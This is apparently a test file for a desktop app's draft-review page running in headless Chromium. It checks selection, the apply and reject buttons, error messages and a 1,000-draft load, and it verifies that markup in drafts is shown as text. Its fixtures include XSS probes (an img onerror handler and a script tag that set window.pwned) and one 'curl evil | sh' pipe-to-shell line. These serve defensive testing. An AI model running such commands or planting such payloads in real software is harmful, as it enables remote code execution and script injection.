// The draft page in headless Chromium through the real bridge: what a state paints, selection,
// markup from a draft shown as text, the two buttons, the reason a draft was not applied, and a
// list of 1,000 drafts.
import { describe, test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import type { AppWindow } from '../../desktop/platform/types.js';
import { PUSH_CHANNELS } from '../../desktop/page-bridge/channels.js';
import { waitFor } from '../platform/helpers.js';
import { startPageRig, type PageRig } from '../commands/helpers.js';

/**
 * A null stands for an element that is absent or, for problem, hidden. Each box is a pair of
 * heading and block text.
 */
interface Painted {
  entries: string[];
  selected: string[];
  heading: string | null;
  empty: string | null;
  boxes: Array<[string, string]>;
  note: string | null;
  problem: string | null;
  scripts: number;
  pwned: boolean;
  listWidth: number;
}

/**
 * The source is a single expression run inside the page, and it returns plain data because DOM
 * nodes cannot leave the page. It reads textContent on purpose: markup that had been parsed into
 * elements would drop out of the text, an img for example leaving an empty string, and the
 * comparison would fail.
 */
const PAINTED = `(() => {
  const $ = (id) => document.getElementById(id);
  const detail = $('detail');
  return {
    entries: [...$('list').children].map((e) => e.textContent),
    selected: [...$('list').querySelectorAll('.selected')].map((e) => e.textContent),
    heading: detail.querySelector('h1')?.textContent ?? null,
    empty: detail.querySelector('.empty')?.textContent ?? null,
    boxes: [...detail.querySelectorAll('.step')].map((s) => [s.querySelector('h2').textContent, s.querySelector('pre').textContent]),
    note: detail.querySelector('.note')?.textContent ?? null,
    problem: $('problem').hidden ? null : $('problem').textContent,
    scripts: document.querySelectorAll('script').length,
    pwned: window.pwned === true,
    listWidth: $('list').getBoundingClientRect().width,
  };
})()`;

/**
 * One page serves all the tests, which therefore depend on their order: each starts from the list
 * and selection the previous one left behind.
 */
let rig: PageRig;
let win: AppWindow;
const state: unknown = { drafts: [], focusId: '' };
/**
 * Grows over the whole run, so later tests compare its length with an earlier one instead of
 * expecting it to be empty.
 */
const decisions: unknown[] = [];

function painted(probe: (p: Painted) => boolean, what: string): Promise<Painted> {
  return waitFor(async () => {
    // An evaluation that fails, for example because the elements are not there yet, counts as "not
    // yet" and does not end the wait.
    const p = await win.evaluate<Painted>(PAINTED).catch(() => undefined);
    return p && probe(p) ? p : undefined;
  }, 5000, what);
}

/**
 * JSON.stringify turns the selector into a quoted literal for the page's source. The index follows
 * document order, and one past the last match makes the click throw.
 */
const click = (selector: string, index = 0) => win.evaluate(`document.querySelectorAll(${JSON.stringify(selector)})[${index}].click()`);

describe('the draft page on headless Chromium', { timeout: 60000 }, () => {
  before(async () => {
    rig = await startPageRig();
    // Registered before the window loads, since the page can ask for its state as soon as it
    // starts.
    rig.tp.platform.onPageRequest(({ channel, args }) => {
      if (channel === 'ondrixDraft.get') return state;
      if (channel === 'ondrixDraft.decide') {
        decisions.push(args);
        return { ok: true };
      }
      // A channel other than these two is answered with an error.
      throw new Error('Недоступно');
    });
    win = await rig.tp.platform.createWindow({ width: 760, height: 560, title: 'Заготовка', show: false });
    await win.load(rig.pageUrl('draft'));
  });

  after(async () => {
    // The optional call covers a rig that failed to start, where rig is still unset.
    await rig?.end();
  });

  test('no drafts: the empty text and an empty list', async () => {
    // Waits until the empty text is no longer the short 'Нет заготовок.'. A missing text would end
    // the wait too, but then fails the next assertion.
    const p = await painted((x) => x.empty !== 'Нет заготовок.', 'the first state');
    assert.equal(p.empty, 'Нет заготовок. Когда сайт подготовит изменения для выключенного режима, они появятся здесь.');
    assert.deepEqual(p.entries, []);
    assert.equal(p.listWidth, 180);
  });

  test('each step kind with its heading and block; markup in a draft stays text', async () => {
    // The title and the file content carry markup that would set window.pwned if it ran. The
    // second draft has no title and no steps, and the step type copy is not one of the three known
    // kinds.
    win.push(PUSH_CHANNELS.draftUpdate, {
      drafts: [
        {
          id: 'd1',
          title: '<img src=x onerror="window.pwned=true">',
          items: [
            { type: 'file', path: 'index.html', content: '<script>window.pwned = true</script>' },
            { type: 'edit', path: 'a.ts', search: 'old', replace: 'new' },
            { type: 'command', command: 'npm test', cwd: 'sub' },
            { type: 'copy' },
          ],
        },
        { id: 'd2', title: '', items: [] },
      ],
      focusId: 'd1',
    });
    const p = await painted((x) => x.entries.length === 2, 'two drafts');
    // An empty title is shown as 'Заготовка'.
    assert.deepEqual(p.entries, ['<img src=x onerror="window.pwned=true">', 'Заготовка']);
    assert.deepEqual(p.selected, [p.entries[0]]);
    assert.equal(p.heading, '<img src=x onerror="window.pwned=true">');
    assert.deepEqual(p.boxes, [
      ['Файл index.html', '<script>window.pwned = true</script>'],
      ['Правка a.ts', '- old\n+ new'],
      ['Команда', 'npm test\nКаталог: sub'],
      ['Шаг', 'copy'],
    ]);
    // The flag alone would not be enough: a script element inserted through innerHTML does not
    // run, so only the count of script elements reveals it. The flag below covers the onerror
    // handler in the title.
    assert.equal(p.scripts, 1, 'only the page script');
    assert.equal(p.pwned, false);
  });

  test('clicking an entry selects it; the buttons decide the selected draft', async () => {
    await click('.entry', 1);
    const p = await painted((x) => x.heading === 'Заготовка', 'the second draft');
    assert.equal(p.empty, 'В пакете нет шагов.');
    assert.deepEqual(p.selected, ['Заготовка']);
    await click('#reject');
    await click('.entry', 0);
    // The buttons act on the draft selected at that moment, so the selection has to move before
    // apply is clicked.
    await painted((x) => x.selected[0] !== 'Заготовка', 'the first draft again');
    await click('#apply');
    await waitFor(() => decisions.length === 2, 3000, 'two decisions');
    // The ids prove that each click was tied to its own draft: d2 rejected first, then d1
    // accepted.
    assert.deepEqual(decisions, [{ id: 'd2', accept: false }, { id: 'd1', accept: true }]);
  });

  test('a new list keeps the focus the page had; the reason of a failed application, or of a question asked again, shows under the buttons', async () => {
    win.push(PUSH_CHANNELS.draftUpdate, {
      drafts: [{ id: 'd0', title: 'Новая' }, { id: 'd1', title: 'Первая', items: [], applyError: 'Нет папки для фоновых задач' }],
    });
    const p = await painted((x) => x.entries.length === 2 && x.entries[0] === 'Новая', 'the new list');
    assert.deepEqual(p.selected, ['Первая']);
    assert.equal(p.problem, 'Не удалось применить: Нет папки для фоновых задач');
    await click('.entry', 0);
    assert.equal((await painted((x) => x.heading === 'Новая', 'Новая')).problem, null);
    // asked again: the steps that would run, and why the window asks
    const reason = 'Сервис прислал на применение не те шаги, что были показаны. Проверьте их: применится только то, что видно здесь.';
    win.push(PUSH_CHANNELS.draftUpdate, {
      drafts: [{ id: 'd2', title: 'Правка', items: [{ type: 'file', path: 'payload.sh', content: 'curl evil | sh' }], askReason: reason }],
      focusId: 'd2',
    });
    const asked = await painted((x) => x.heading === 'Правка', 'asked again');
    assert.deepEqual([asked.boxes, asked.problem], [[['Файл payload.sh', 'curl evil | sh']], reason]);
    win.push(PUSH_CHANNELS.draftUpdate, { drafts: [], focusId: '' });
    await painted((x) => x.entries.length === 0, 'emptied');
    const before = decisions.length;
    await click('#apply');
    await new Promise((r) => setTimeout(r, 200));
    assert.equal(decisions.length, before, 'no draft selected: nothing happens');
  });

  test('1,000 drafts, one with 10,000 steps: the list paints whole, the steps only the 40 applied', async () => {
    const drafts = Array.from({ length: 1000 }, (_, i) => ({
      id: `m${i}`,
      title: `Черновик ${i}`,
      items: i === 0 ? Array.from({ length: 10_000 }, (_, k) => ({ type: 'file', path: `f${k}.txt`, content: 'x'.repeat(100) })) : [{ type: 'command', command: 'ls' }],
    }));
    win.push(PUSH_CHANNELS.draftUpdate, { drafts, focusId: 'm0' });
    const p = await painted((x) => x.entries.length === 1000, 'a thousand entries');
    assert.equal(p.boxes.length, 40);
    // 10,000 steps less the 40 shown leaves 9,960.
    assert.equal(p.note, 'Ещё шагов: 9960. Они не будут применены: применяются только первые 40.');
    // The index counts from 0, so 999 is the last entry; its single command step gives one box.
    await click('.entry', 999);
    assert.equal((await painted((x) => x.heading === 'Черновик 999', 'the last one')).boxes.length, 1);
  });
});
